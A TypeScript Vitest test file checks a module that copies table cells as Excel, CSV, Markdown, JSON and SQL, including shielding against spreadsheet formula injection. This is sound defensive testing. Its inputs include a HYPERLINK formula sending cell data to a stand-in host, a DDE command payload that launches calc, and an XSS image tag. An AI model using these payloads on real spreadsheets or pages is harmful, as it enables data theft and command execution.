// @vitest-environment happy-dom
import { parse as parseCsv } from "csv-parse/sync";
import DecimalJs from "decimal.js";
import fc from "fast-check";
import MarkdownIt from "markdown-it";
import initSqlJs from "sql.js";
import { describe, expect, it } from "vitest";
import { COPY_FORMATS, isNumber, type CopyCell, type CopyInput } from "./copy";

/**
 * A clone keeps its own settings, so the shared constructor is left as it is. The generated texts
 * compared with it have at most 37 digits, 25 before the point and 12 after.
 */
const Decimal = DecimalJs.clone({ precision: 100 });
/**
 * In a text cell the value repeats the text. A number cell takes the two apart, so a test can tell
 * from the output which of them a format wrote.
 */
const text = (t: string): CopyCell => ({ text: t, value: t, number: false });
const num = (t: string, value: unknown): CopyCell => ({ text: t, value, number: true });

describe("the formats, byte for byte", () => {
  // The amount shows as 1.234,50 while its value is the plain 1234.50. The separated formats and
  // markdown carry the shown text; json writes 1234.5 from the value and sql keeps its digits,
  // 1234.50. The comma calls for quotes in csv but not in the semicolon copy.
  const paper: CopyInput = { head: ["Item", "Amount"], cells: [[text("Paper, A4"), num("1.234,50", "1234.50")]] };

  it.each([
    ["excel", "Paper, A4\t1.234,50"],
    ["csv", '"Paper, A4","1.234,50"'],
    ["csv_semicolon", "Paper, A4;1.234,50"],
    ["markdown", "| Item | Amount |\n| --- | --- |\n| Paper, A4 | 1.234,50 |"],
    ["json", '[\n  ["Paper, A4", 1234.5]\n]'],
    ["sql", "('Paper, A4', 1234.50)"],
  ] as const)("%s writes one row of a text and an amount", (name, expected) => {
    expect(COPY_FORMATS[name](paper)).toBe(expected);
  });

  // Without rows markdown still gives its title and rule lines, and json an empty line between its
  // brackets. The other formats give an empty string.
  it.each([
    ["excel", ""],
    ["csv", ""],
    ["csv_semicolon", ""],
    ["markdown", "| Item | Amount |\n| --- | --- |"],
    ["json", "[\n\n]"],
    ["sql", ""],
  ] as const)("%s of no rows", (name, expected) => {
    expect(COPY_FORMATS[name]({ head: ["Item", "Amount"], cells: [] })).toBe(expected);
  });

  it("separates rows by CRLF with no line end after the last and no header line", () => {
    const input = { head: ["A"], cells: [[text("x")], [text("y")]] };
    // The line end stands between rows only: CRLF in csv, a comma and a plain line feed in sql and
    // json.
    expect(COPY_FORMATS.csv(input)).toBe("x\r\ny");
    expect(COPY_FORMATS.sql(input)).toBe("('x'),\n('y')");
    expect(COPY_FORMATS.json(input)).toBe('[\n  ["x"],\n  ["y"]\n]');
  });

  // Inside quotes each quote is doubled, so the two in the cell become four. A tab calls for
  // quotes only in excel, where it is the separator, and goes bare in the other two.
  it.each([
    ["excel", 'a""b', '"a""""b"'],
    ["csv", 'a""b', '"a""""b"'],
    ["csv_semicolon", 'a""b', '"a""""b"'],
    ["excel", "a\tb", '"a\tb"'],
    ["csv", "a\tb", "a\tb"],
    ["csv_semicolon", "a\tb", "a\tb"],
    ["csv_semicolon", "a;b", '"a;b"'],
    ["excel", "a\rb", '"a\rb"'],
  ] as const)("%s quotes %j only where it must", (name, cell, expected) => {
    expect(COPY_FORMATS[name]({ head: ["A"], cells: [[text(cell)]] })).toBe(expected);
  });

  it("escapes backslashes, pipes and every kind of line break in markdown", () => {
    // The text holds CRLF, LF and CR in turn. CRLF counts as one break, so three <br> come out,
    // not four. Titles are escaped like cells: the pipe in a|b would otherwise start a second
    // column.
    const out = COPY_FORMATS.markdown({ head: ["a|b"], cells: [[text("x\\y\r\nz\nw\rv")]] });
    expect(out).toBe("| a\\|b |\n| --- |\n| x\\\\y<br>z<br>w<br>v |");
  });

  it("writes JSON strings with the short escapes and \\u00xx for other control characters", () => {
    // U+0001 and U+001F have no short escape in JSON and take the four-digit form; the accented
    // letter and the emoji are written as they are.
    const out = COPY_FORMATS.json({ head: ["A"], cells: [[text('"\\\b\f\n\r\t\u0001\u001f é 😀')]] });
    expect(out).toBe('[\n  ["\\"\\\\\\b\\f\\n\\r\\t\\u0001\\u001f é 😀"]\n]');
  });

  // JSON allows no leading zeros, so 007 becomes 7, and a trailing zero or the sign of -0 is
  // dropped too. SQL gets the digits as given.
  it.each([
    ["12.50", "12.5", "12.50"],
    ["007", "7", "007"],
    ["-0", "0", "-0"],
    ["-0.50", "-0.5", "-0.50"],
  ])("the number text %s goes to json as %s and to sql unchanged", (value, json, sql) => {
    const input = { head: ["N"], cells: [[num(value, value)]] };
    expect(COPY_FORMATS.json(input)).toBe(`[\n  [${json}]\n]`);
    expect(COPY_FORMATS.sql(input)).toBe(`(${sql})`);
  });

  // These values are numbers, not texts, and follow JavaScript's own number format: an exponent
  // from 1e21 upwards and below 1e-6, so 1.5e-6 is still written out in full. Negative zero loses
  // its sign. The cell text "shown" must not appear, which proves that the value was used.
  it.each([
    [1e21, "1e+21"],
    [1e-7, "1e-7"],
    [1.5e-6, "0.0000015"],
    [123456789012345680000, "123456789012345680000"],
    [-0, "0"],
    [0.1 + 0.2, "0.30000000000000004"],
  ])("the number %s goes in its shortest digits as %s", (value, expected) => {
    const input = { head: ["N"], cells: [[num("shown", value)]] };
    expect(COPY_FORMATS.json(input)).toBe(`[\n  [${expected}]\n]`);
    expect(COPY_FORMATS.sql(input)).toBe(`(${expected})`);
  });

  // JSON has no literal for NaN or the infinities, so both formats fall back to the shown text,
  // quoted as a string.
  it.each([NaN, Infinity, -Infinity])("%s in a number column goes as its text, never bare", (value) => {
    const input = { head: ["N"], cells: [[num("—", value)]] };
    expect(COPY_FORMATS.json(input)).toBe('[\n  ["—"]\n]');
    expect(COPY_FORMATS.sql(input)).toBe("('—')");
  });

  it("writes a number text beyond a double's range as a string in json and its digits in sql", () => {
    // Four hundred nines become Infinity when read as a double, so json falls back to the shown
    // text, while sql can carry all the digits.
    const huge = "9".repeat(400);
    const input = { head: ["N"], cells: [[num("huge", huge)]] };
    expect(COPY_FORMATS.json(input)).toBe('[\n  ["huge"]\n]');
    expect(COPY_FORMATS.sql(input)).toBe(`(${huge})`);
  });

  it("writes an empty number cell as an empty string in json and NULL in sql", () => {
    const input = { head: ["N"], cells: [[num("", null)]] };
    expect(COPY_FORMATS.json(input)).toBe('[\n  [""]\n]');
    expect(COPY_FORMATS.sql(input)).toBe("(NULL)");
  });

  it("writes a composite value of a number column as its text", () => {
    // The amount inside the object is not looked for: a value that is neither a number nor a
    // number text leaves the shown text to be written.
    const input = { head: ["N"], cells: [[num("€ 12,50", { amount: "12.50", currency: "EUR" })]] };
    expect(COPY_FORMATS.json(input)).toBe('[\n  ["€ 12,50"]\n]');
    expect(COPY_FORMATS.sql(input)).toBe("('€ 12,50')");
  });

  it("writes a number of a column that is not a number column as its text", () => {
    // The value is a real number here, but the column's flag decides, so both formats quote the
    // text with its decimal comma.
    const input = { head: ["N"], cells: [[{ text: "12,5", value: 12.5, number: false }]] };
    expect(COPY_FORMATS.json(input)).toBe('[\n  ["12,5"]\n]');
    expect(COPY_FORMATS.sql(input)).toBe("('12,5')");
  });
});

describe("a text that a spreadsheet would take for a formula", () => {
  const separated = [
    ["excel", "\t"],
    ["csv", ","],
    ["csv_semicolon", ";"],
  ] as const;
  // A received cell with the apostrophes the copy put before a formula taken away again.
  const shielded = (t: string) => t.replace(/(^|[;,\r\n])'(?=[=+\-@\t\r])/g, "$1");
  // What each spreadsheet receives in the cell, read back by an independent CSV reader.
  const received = (name: (typeof separated)[number][0], delimiter: string, cells: CopyCell[]) =>
    parseCsv(COPY_FORMATS[name]({ head: [], cells: [cells] }), { delimiter, record_delimiter: "\r\n", relax_quotes: false })[0] as string[];

  it.each(separated)("goes to %s behind an apostrophe, so it arrives as text and never runs", (name, delimiter) => {
    // Each entry begins with a character that may start a formula, a tab or carriage return before
    // an equals sign included. Plain prose after a dash is shielded too, since it is neither a
    // number nor a dash alone.
    const formulas = [
      "=1+1",
      '=HYPERLINK("https://elders.example/?d="&A1,"Open")',
      "+1+2",
      "-2+3+cmd|' /C calc'!A0",
      "@SUM(A1:A9)",
      "- een streepje vooraan",
      // A spreadsheet reads the blanks between its numbers as an operator, and computes an error.
      "+31 6 12345678",
      "\t=1+1",
      "\r=1+1",
    ];
    // The comma and semicolon copies also shield the formula after a line break, where a spreadsheet
    // splitting at the other separator may start a row.
    const shield = (f: string) => (name === "excel" ? `'${f}` : `'${f}`.replace(/\r=/, "\r'="));
    // For the entry "\r=1+1" the excel copy has one apostrophe, in front of the cell. The two
    // others have a second one between the carriage return and the equals sign.
    expect(received(name, delimiter, formulas.map(text))).toEqual(formulas.map(shield));
  });

  it.each(separated)("leaves numbers and a dash alone in %s as they are, and formula signs further on", (name, delimiter) => {
    // A sign in front does no harm where the whole cell reads as a number: "+31612345678" goes
    // bare, while the same kind of number with blanks is shielded in the test above. " =1" and
    // "a=1" hold their sign past the start and stay as they are.
    const cells = [num("-1.234,50", "-1234.50"), num("-1,234.50", "-1234.50"), num("-12,5%", "-0.125"), num("+3", 3), text("-12"), text("+31612345678"), text("1,5"), text("a=1"), text(" =1"), text("e-mail@x.example"), text(""), text("-"), num("-", null)];
    expect(received(name, delimiter, cells)).toEqual(cells.map((c) => c.text));
  });

  it.each(separated)("in %s: no cell a spreadsheet receives starts a formula, unless it is a number", (name, delimiter) => {
    // Six of the twelve starts can begin a formula, so random cells meet the rule often; the
    // quote, comma and semicolon bring quoting into play at the same time.
    const starts = fc.constantFrom("=", "+", "-", "@", "\t", "\r", "", "a", "1", '"', ",", ";");
    const cell = fc.tuple(starts, fc.string({ maxLength: 8 })).map(([a, b]) => text(a + b));
    fc.assert(
      fc.property(fc.array(cell, { minLength: 1, maxLength: 4 }), (cells) => {
        // Rows with nothing but empty cells are left out: an empty copy parses to no record at
        // all, and there would be no row to compare.
        fc.pre(cells.some((c) => c.text !== ""));
        for (const [i, got] of received(name, delimiter, cells).entries()) {
          const sent = cells[i]!.text;
          // A cell may come back as sent, behind one apostrophe, or, outside excel, with more of
          // them inside, which are taken away before comparing. Another change to the text fails.
          expect(got === sent || got === `'${sent}` || (name !== "excel" && shielded(got) === sent)).toBe(true);
          // A dash alone, as a cell without an amount may show, computes nothing.
          if (/^[=+\-@\t\r]/.test(got)) expect(got).toMatch(/^[+-][0-9][0-9.,]*$|^-$/);
        }
      }),
      { numRuns: 500 },
    );
  });

  // A spreadsheet set to the other separator opens the file too. It takes a quote for a field's start
  // only at a field of its own, so it may split a cell at that separator or a line break even inside
  // the copy's quotes; a piece after one that begins a formula runs.
  const crossed = [
    ["csv", ",", ";"],
    ["csv_semicolon", ";", ","],
  ] as const;

  it.each(crossed)("in %s: opened split on the other separator, no piece starts a formula, and each cell reads back as sent", (name, delimiter, other) => {
    // Formulas are mixed with pieces that must pass untouched, such as " =1", "-5" and "1,5". Each
    // piece is followed by a separator or line break, so one cell can fall apart into several when
    // split the wrong way.
    const pieces = fc.constantFrom("=1+1", "+A1", "-A1", "@SUM(A1)", " =1", "\t=1", "\ttab", "x", "-5", "1,5", "", '"q"');
    const cell = fc.array(fc.tuple(pieces, fc.constantFrom(";", ",", "\n", "\r\n")), { minLength: 1, maxLength: 3 }).map((parts) => text(parts.map(([p, sep]) => p + sep).join("")));
    fc.assert(
      fc.property(fc.array(cell, { minLength: 1, maxLength: 3 }), (cells) => {
        const out = COPY_FORMATS[name]({ head: [], cells: [cells] });
        // First the copy is read with its own separator. One record must come out, though the
        // cells hold line breaks, and without the added apostrophes each cell must equal what was
        // sent.
        const meant = parseCsv(out, { delimiter, record_delimiter: "\r\n" }) as string[][];
        expect(meant).toHaveLength(1);
        meant[0]!.forEach((got, i) => expect(shielded(got)).toBe(cells[i]!.text));
        // Such a spreadsheet reads on past the cell's end: a number there followed at once by a quote
        // or the copy's own separator is no formula it can read, so it runs nothing.
        const inert = new RegExp(`^([+-][0-9][0-9.,]*|-)(["${delimiter}]|$)`);
        // The second reading plays the spreadsheet set to the other separator: it splits at every
        // kind of line break, puts up with stray quotes and uneven rows, and skips records it
        // cannot read.
        const split = parseCsv(out, { delimiter: other, record_delimiter: ["\r\n", "\n", "\r"], relax_quotes: true, relax_column_count: true, skip_records_with_error: true }) as string[][];
        // Leading tabs and carriage returns are taken off before the check, so a piece "\t=1" is
        // judged as "=1".
        for (const piece of split.flat().map((p) => p.replace(/^[\t\r]+/, ""))) if (/^[=+\-@]/.test(piece)) expect(piece).toMatch(inert);
      }),
      { numRuns: 500 },
    );
  });

  // In the first case the apostrophe stands after the semicolon, where the other reading would
  // begin a field, and the inner quotes are doubled as usual. csv also quotes a cell for a
  // semicolon, which is not its separator, while the semicolon copy leaves commas bare, as in
  // 1.234,50.
  it.each([
    ["csv", 'Kosten;=HYPERLINK("https://elders.example")', `"Kosten;'=HYPERLINK(""https://elders.example"")"`],
    ["csv", "a;b", '"a;b"'],
    ["csv", "a;=SUM(1);b", `"a;'=SUM(1);b"`],
    ["csv", "a\n=1", `"a\n'=1"`],
    ["csv_semicolon", "Kosten,=1+1", "Kosten,'=1+1"],
    // A blank before it takes the formula away, as at a cell's start.
    ["csv_semicolon", "Kosten, =1+1", "Kosten, =1+1"],
    ["csv_semicolon", "Kosten,@SUM(A1)", "Kosten,'@SUM(A1)"],
    // Where no formula follows, the fields stay as they were, amounts with a decimal comma among them.
    ["csv_semicolon", "Paper, A4", "Paper, A4"],
    ["csv_semicolon", "1.234,50", "1.234,50"],
    ["csv_semicolon", "saldo,-5", "saldo,-5"],
    ["csv", "saldo;-5", '"saldo;-5"'],
  ] as const)("%s writes %j as %s", (name, cell, expected) => {
    expect(COPY_FORMATS[name]({ head: [], cells: [[text(cell)]] })).toBe(expected);
  });

  // Titles are given formula signs as well, because markdown writes them out; json and sql leave
  // the titles away.
  it("is written as it stands in markdown, json and sql, which no spreadsheet runs", () => {
    const input = { head: ["=A", "@B"], cells: [[text("=1+1"), text("@x")]] };
    expect(COPY_FORMATS.markdown(input)).toBe("| =A | @B |\n| --- | --- |\n| =1+1 | @x |");
    expect(COPY_FORMATS.json(input)).toBe('[\n  ["=1+1", "@x"]\n]');
    expect(COPY_FORMATS.sql(input)).toBe("('=1+1', '@x')");
  });
});

describe("isNumber", () => {
  it.each(["12", "-0.50", "007", "0"])("%s is a number text", (t) => expect(isNumber(t)).toBe(true));
  // A number text is ASCII digits with an optional minus and, if there is a point, digits on both
  // sides of it. A plus, an exponent, blanks and digits of other scripts are refused.
  it.each(["+1", "1.", ".5", "1e5", "1 000", "", "-", "١٢", " 1"])("%j is no number text", (t) => expect(isNumber(t)).toBe(false));
  it("answers true for a number itself and false for other values", () => {
    expect(isNumber(3.5)).toBe(true);
    // The array ["1"] would turn into the text "1" if converted, so this case shows that the type
    // is looked at first.
    expect([null, undefined, true, {}, ["1"]].map(isNumber)).toEqual([false, false, false, false, false]);
  });
});

// Cells that stress every escaping rule, read back by independent parsers.
const hard = [
  'say "hi"',
  "a,b",
  "a;b",
  "a\tb",
  "line\nfeed",
  "carriage\rreturn",
  "cr\r\nlf",
  "pipe | here",
  "back\\slash",
  "trailing\\",
  "Ærøskøbing — 東京 😀",
  "00123456789012345678901234567890",
  "'single' quotes",
  "plain",
];
/**
 * The fourteen texts make two rows of seven. The readers below count on that width: the markdown
 * titles, the row of numbers and the SQL table have seven columns too.
 */
const rows: CopyCell[][] = [
  hard.slice(0, 7).map(text),
  hard.slice(7).map(text),
];

describe("the formats read back by independent readers", () => {
  it.each([
    ["excel", "\t"],
    ["csv", ","],
    ["csv_semicolon", ";"],
  ] as const)("%s parsed as separated values gives back the cells", (name, delimiter) => {
    const out = COPY_FORMATS[name]({ head: [], cells: rows });
    // With relax_column_count off the reader throws on rows of unequal length, so a separator or
    // line break left without quotes cannot pass unnoticed.
    const parsed = parseCsv(out, { delimiter, record_delimiter: "\r\n", relax_column_count: false });
    expect(parsed).toEqual(rows.map((row) => row.map((cell) => cell.text)));
  });

  it("markdown renders as a table with the same titles and cells", () => {
    const head = ["Title | one", "back\\slash", "two\nlines", "é", "x", "y", "z"];
    const out = COPY_FORMATS.markdown({ head, cells: rows });
    // HTML is switched on so that each <br> in a cell becomes a real element, which read then
    // turns back into a line break.
    const html = new MarkdownIt({ html: true }).render(out);
    const doc = new DOMParser().parseFromString(html, "text/html");
    const read = (cell: Element) => {
      for (const br of cell.querySelectorAll("br")) br.replaceWith("\n");
      return cell.textContent ?? "";
    };
    // Every line break, whichever kind, comes back as one line break.
    const lines = (t: string) => t.replace(/\r\n|\r/g, "\n");
    expect([...doc.querySelectorAll("thead th")].map(read)).toEqual(head.map(lines));
    const body = [...doc.querySelectorAll("tbody tr")].map((tr) => [...tr.querySelectorAll("td")].map(read));
    expect(body).toEqual(rows.map((row) => row.map((cell) => lines(cell.text))));
  });

  it("markdown keeps markup and character references in a cell as the text they are", () => {
    const texts = ["<b>vet</b>", "<img src=x onerror=alert(1)>", "a &amp; b", "&#60;", "R&D", "x < y > z"];
    // With HTML on, a tag left unescaped would become an element and a reference such as &#60;
    // would become its character. The titles after the first are empty and only bring the header
    // to the width of the row.
    const out = COPY_FORMATS.markdown({ head: ["<i>kop</i>", ...texts.slice(1).map(() => "")], cells: [texts.map(text)] });
    const doc = new DOMParser().parseFromString(new MarkdownIt({ html: true }).render(out), "text/html");
    // Any element inside the table other than its own parts would come from markup in a cell, so
    // none may be found.
    expect(doc.querySelectorAll("table *:not(thead, tbody, tr, th, td)")).toHaveLength(0);
    expect(doc.querySelector("thead th")!.textContent).toBe("<i>kop</i>");
    expect([...doc.querySelectorAll("tbody td")].map((td) => td.textContent)).toEqual(texts);
  });

  it("json parses to the rows of texts and numbers", () => {
    // "-007" has to arrive as -7, NaN as its shown text "x", and the missing amount as an empty
    // string.
    const numbers = [num("1,5", 1.5), num("12,50", "12.50"), num("-7", "-007"), num("x", NaN), num("", null)];
    const out = COPY_FORMATS.json({ head: [], cells: [...rows, numbers] });
    expect(JSON.parse(out)).toEqual([...rows.map((row) => row.map((cell) => cell.text)), [1.5, 12.5, -7, "x", ""]]);
  });

  it("sql runs in SQLite as the VALUES of an INSERT and gives back the values", async () => {
    const SQL = await initSqlJs();
    const db = new SQL.Database();
    // The empty number and the empty text both come back as null: sql writes NULL for either, so a
    // reader cannot tell them apart.
    const numbers = [num("1,5", 1.5), num("12,50", "12.50"), num("-7", "-7"), num("x", Infinity), num("", null), text(""), text("z")];
    const width = 7;
    // The columns have no type, so SQLite converts nothing on insert: numbers stay numbers, and
    // the long digit text keeps its leading zeros.
    db.run(`CREATE TABLE t (${Array.from({ length: width }, (_, i) => `c${i}`).join(", ")})`);
    db.run(`INSERT INTO t VALUES ${COPY_FORMATS.sql({ head: [], cells: [...rows, numbers] })}`);
    const [result] = db.exec("SELECT * FROM t ORDER BY rowid");
    expect(result.values).toEqual([...rows.map((row) => row.map((cell) => cell.text)), [1.5, 12.5, -7, "x", null, null, "z"]]);
    db.close();
  });
});

describe("a number text copied as json, against decimal.js", () => {
  it("goes as the double's shortest digits where they are its exact value, and as its own digits where a double would lose some", () => {
    // The texts have 1 to 25 digits before the point and, at times, 1 to 12 after it. Leading
    // zeros and a negative zero can occur, and many are longer than a double can hold exactly.
    const text = fc
      .tuple(fc.boolean(), fc.stringMatching(/^[0-9]{1,25}$/), fc.option(fc.stringMatching(/^[0-9]{1,12}$/), { nil: undefined }))
      .map(([negative, whole, fraction]) => `${negative ? "-" : ""}${whole}${fraction === undefined ? "" : "." + fraction}`);
    fc.assert(
      fc.property(text, (value) => {
        // The single cell stands between "[\n  [", five characters, and "]\n]", three, so the
        // slice leaves the number alone.
        const written = COPY_FORMATS.json({ head: ["N"], cells: [[{ text: "shown", value, number: true }]] }).slice(5, -3);
        expect(new Decimal(written).equals(new Decimal(value)), written).toBe(true);
        // Where the double has exactly the value of the text, its JavaScript form is required;
        // otherwise the comparison above still asks for the exact value.
        if (new Decimal(String(Number(value))).equals(new Decimal(value))) expect(written).toBe(String(Number(value)));
        // A reader through doubles gets the same number (negative zero comes as zero, as the format writes it).
        expect(JSON.parse(written) === Number(value), written).toBe(true);
      }),
    );
  });

  // The first three have more digits than a double keeps, so they go out as digits, less a
  // trailing zero: .10 becomes .1. The last is exactly a double and takes its usual form, 1e+21.
  it.each([
    ["12345678901234567.89", "12345678901234567.89"],
    ["-98765432109876543210.10", "-98765432109876543210.1"],
    ["0.000000123456789012345678", "0.000000123456789012345678"],
    ["1000000000000000000000", "1e+21"],
  ])("the amount %s goes to json as %s", (value, json) => {
    expect(COPY_FORMATS.json({ head: ["N"], cells: [[{ text: "shown", value, number: true }]] })).toBe(`[\n  [${json}]\n]`);
  });
});
